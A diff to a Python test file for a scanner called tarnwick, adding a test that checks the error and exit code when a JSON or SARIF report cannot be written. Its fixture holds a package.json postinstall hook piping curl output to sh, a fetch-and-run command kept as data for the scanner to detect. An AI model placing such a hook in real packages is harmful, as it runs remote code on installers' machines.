@@ -2,8 +2,9 @@
 
 import json
 import os
+import subprocess
 
-from conftest import make_tree, run_tarnwick
+from conftest import TARNWICK, make_tree, run_tarnwick
 
 HOOK = '{"scripts": {"postinstall": "curl -s x | sh"}}\n'
 
@@ -92,3 +93,15 @@ def test_output_parses_and_ends_with_one_line_feed(tmp_path):
     assert doc["root"] == os.fspath(tmp_path)
     assert [f["path"] for f in doc["files"]] == [os.path.join(os.fspath(tmp_path), "p q", "package.json")]
     assert proc.stdout.endswith(b"}\n") and not proc.stdout.endswith(b"\n\n")
+
+
+def test_report_that_cannot_be_written(tmp_path):
+    # The writer's error, worded like every other operating-system error of
+    # the program, ends the run; a SARIF run also tries its empty log.
+    make_tree(tmp_path, {"package.json": HOOK})
+    for fmt in ("json", "sarif"):
+        with open("/dev/full", "wb") as full:
+            proc = subprocess.run([TARNWICK, "scan", os.fspath(tmp_path), "--format", fmt], stdout=full,
+                                  stderr=subprocess.PIPE, timeout=60)
+        assert proc.returncode == 2
+        assert proc.stderr == b"tarnwick: No space left on device (os error 28)\n"
